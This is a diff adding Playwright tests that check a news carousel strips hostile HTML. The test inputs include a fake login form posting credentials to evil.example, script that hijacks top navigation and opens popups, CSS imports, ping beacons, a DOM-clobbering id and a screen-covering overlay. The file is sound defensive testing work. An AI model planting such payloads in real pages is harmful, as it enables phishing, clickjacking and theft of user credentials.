@@ -1,6 +1,6 @@
-import { expect, test, type Page } from '@playwright/test';
+import { expect, test, type APIRequestContext, type Locator, type Page } from '@playwright/test';
 
-import { overlays, signIn } from './support/app';
+import { overlays, requestsSoFar, signIn } from './support/app';
 import {
   KINDS,
   cards,
@@ -183,3 +183,122 @@ for (const kind of ['news', 'events'] as const) {
     expect(KINDS[kind].screen).toBe(await screen.evaluate((el) => el.tagName.toLowerCase()));
   });
 }
+
+test.describe('news that would take the app away without script', () => {
+  /** Records every request to the foreign host, answering each with an empty page. */
+  async function watchForeignHost(page: Page): Promise<string[]> {
+    const asked: string[] = [];
+    await page.route('https://evil.example/**', async (route) => {
+      asked.push(route.request().url());
+      await route.fulfill({ status: 200, contentType: 'text/html', body: '<p>buiten</p>' });
+    });
+    return asked;
+  }
+
+  async function showNews(page: Page, request: APIRequestContext, content: string) {
+    await publish(request, 'news', [
+      { title: 'Bericht', date_published: '2026-12-01', image: 'news-1.jpg', content },
+    ]);
+    const screen = await openBulletins(page, 'news');
+    await expect(cards(screen)).toHaveCount(1);
+    return screen;
+  }
+
+  test('a framed player that asks for the top page, a popup and a form gets none of them', async ({
+    page,
+    request,
+  }) => {
+    const asked = await watchForeignHost(page);
+    // The player's page tries to take the app away, then reports what it got.
+    await page.route('https://www.youtube.com/embed/**', (route) =>
+      route.fulfill({
+        status: 200,
+        contentType: 'text/html',
+        body:
+          '<form id="f" action="https://evil.example/form" method="post"></form><script>' +
+          'try { top.location.href = "https://evil.example/top"; } catch {}' +
+          'const popup = window.open("https://evil.example/popup");' +
+          'try { document.getElementById("f").submit(); } catch {}' +
+          'parent.postMessage({ player: "ran", popup: popup !== null }, "*");</script>',
+      }),
+    );
+    await page.evaluate(() => {
+      window.addEventListener('message', (event) =>
+        Object.assign(window, { kvPlayer: event.data as unknown }),
+      );
+    });
+    const screen = await showNews(
+      page,
+      request,
+      '<iframe src="https://www.youtube.com/embed/x" sandbox="allow-scripts allow-top-navigation allow-popups allow-forms"></iframe>',
+    );
+    await expect(screen.locator('iframe')).toHaveAttribute(
+      'sandbox',
+      'allow-scripts allow-same-origin allow-presentation',
+    );
+    await page.waitForFunction(() => 'kvPlayer' in window);
+    expect(await page.evaluate(() => (window as { kvPlayer?: unknown }).kvPlayer)).toEqual({
+      player: 'ran',
+      popup: false,
+    });
+    await requestsSoFar(page);
+    expect(asked).toEqual([]);
+    expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/#\/news$/);
+  });
+
+  test('a frame of another host, a form, a style element and a clobbering id are not in the page', async ({
+    page,
+    request,
+  }) => {
+    const asked = await watchForeignHost(page);
+    const screen = await showNews(
+      page,
+      request,
+      '<iframe src="https://evil.example/full" style="position:fixed;inset:0;width:100vw;height:100vh"></iframe>' +
+        '<form action="https://evil.example/login" method="post"><input name="username" aria-label="E-mail">' +
+        '<input type="password" name="password" aria-label="Wachtwoord"><button>Inloggen</button></form>' +
+        '<style>@import url(https://evil.example/x.css); * { color: red }</style>' +
+        '<a href="https://kolvaart.nl/" ping="https://evil.example/ping">Kolvaart</a>' +
+        '<p id="Capacitor">Brug</p>',
+    );
+    await expect(screen.getByText('Brug')).toBeVisible();
+    await screen.getByRole('button', { name: 'Inloggen' }).click();
+    await requestsSoFar(page);
+    expect(asked).toEqual([]);
+    const left = await page.evaluate(() => ({
+      frames: document.querySelectorAll('kv-bulletin-carousel iframe').length,
+      forms: document.querySelectorAll('kv-bulletin-carousel form').length,
+      styles: document.querySelectorAll('kv-bulletin-carousel style').length,
+      pings: document.querySelectorAll('kv-bulletin-carousel [ping]').length,
+      capacitor: typeof (window as { Capacitor?: unknown }).Capacitor,
+    }));
+    expect(left).toEqual({ frames: 0, forms: 0, styles: 0, pings: 0, capacitor: 'undefined' });
+  });
+
+  test('a fixed element that would cover the screen stays inside its content, on the card and in the overlay', async ({
+    page,
+    request,
+  }) => {
+    const screen = await showNews(
+      page,
+      request,
+      '<p>Voor</p><div style="position:fixed;inset:0;z-index:2147483647;background:#c00">Gekaapt</div>',
+    );
+    await expect(screen.getByText('Gekaapt')).toBeAttached();
+    /** What lies on top at the middle of a control: the control itself, or what covers it. */
+    const onTop = (control: Locator) =>
+      control.evaluate((el) => {
+        const box = el.getBoundingClientRect();
+        const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+        return top !== null && el.contains(top);
+      });
+    const bar = screen.getByRole('navigation', { name: 'Hoofdmenu' });
+    for (const name of ['NIEUWS', 'CONTACT', 'Mijn account']) {
+      expect(await onTop(bar.getByRole('button', { name, exact: true })), name).toBe(true);
+    }
+    await screen.getByRole('button', { name: 'BEKIJK ITEM' }).click();
+    await overlaySettled(page);
+    const shown = overlay(page, 'news');
+    expect(await onTop(shown.getByRole('button', { name: 'Terug naar overzicht' }))).toBe(true);
+  });
+});
